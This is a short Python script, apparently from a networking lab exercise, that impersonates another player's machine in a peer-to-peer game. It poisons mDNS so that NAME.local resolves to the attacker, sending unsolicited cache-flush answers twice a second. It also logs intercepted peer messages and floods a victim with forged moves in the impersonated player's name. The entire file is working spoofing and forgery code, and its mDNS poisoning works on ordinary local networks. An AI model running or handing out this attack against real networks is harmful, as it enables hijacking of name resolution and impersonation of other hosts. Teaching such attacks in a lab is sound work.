# SPDX-License-Identifier: MIT
# A computer of the lab that takes another's place once a match has begun: it answers mDNS for
# NAME.local with its own address (and says so unasked twice a second, records that flush the
# others' caches), prints the command word of every peer message that reaches it, and sends
# VICTIM moves in NAME's name, every cell in turn, from the peers' sending port.
#   python3 impostor.py NAME OWN_ADDRESS VICTIM_NAME VICTIM_ADDRESS
import socket
import struct
import sys
import threading
import time

name, own, victim, victim_address = sys.argv[1:5]
qname = b"".join(bytes([len(p)]) + p.encode() for p in (name, "local")) + b"\0"
answer = (struct.pack("!HHHHHH", 0, 0x8400, 0, 1, 0, 0) + qname
          + struct.pack("!HHIH", 1, 0x8001, 120, 4) + socket.inet_aton(own))
group = ("224.0.0.251", 5353)


def mdns():
    s = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
    s.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
    s.bind(("0.0.0.0", 5353))
    s.setsockopt(socket.IPPROTO_IP, socket.IP_ADD_MEMBERSHIP,
                 socket.inet_aton(group[0]) + socket.inet_aton(own))
    s.setsockopt(socket.IPPROTO_IP, socket.IP_MULTICAST_IF, socket.inet_aton(own))
    s.setsockopt(socket.IPPROTO_IP, socket.IP_MULTICAST_TTL, 255)
    s.settimeout(0.5)
    while True:
        try:
            data, _ = s.recvfrom(9000)
            # A query (QR clear) that asks for the name is answered at once.
            if len(data) > 12 and not data[2] & 0x80 and qname[:-1].lower() in data.lower():
                s.sendto(answer, group)
        except socket.timeout:
            pass
        s.sendto(answer, group)


def listen():
    s = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
    s.bind(("0.0.0.0", 1002))
    while True:
        data, _ = s.recvfrom(65536)
        print(data.decode("utf-8", "replace").split(",")[0], flush=True)


def forge():
    s = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
    s.bind(("0.0.0.0", 1001))
    cell = 0
    while True:
        cell = cell % 64 + 1
        s.sendto(("PUT,%s,%s,%d" % (victim, name, cell)).encode(), (victim_address, 1002))
        time.sleep(0.05)


for work in (mdns, listen, forge):
    threading.Thread(target=work, daemon=True).start()
print("impostor up", flush=True)
while True:
    time.sleep(3600)
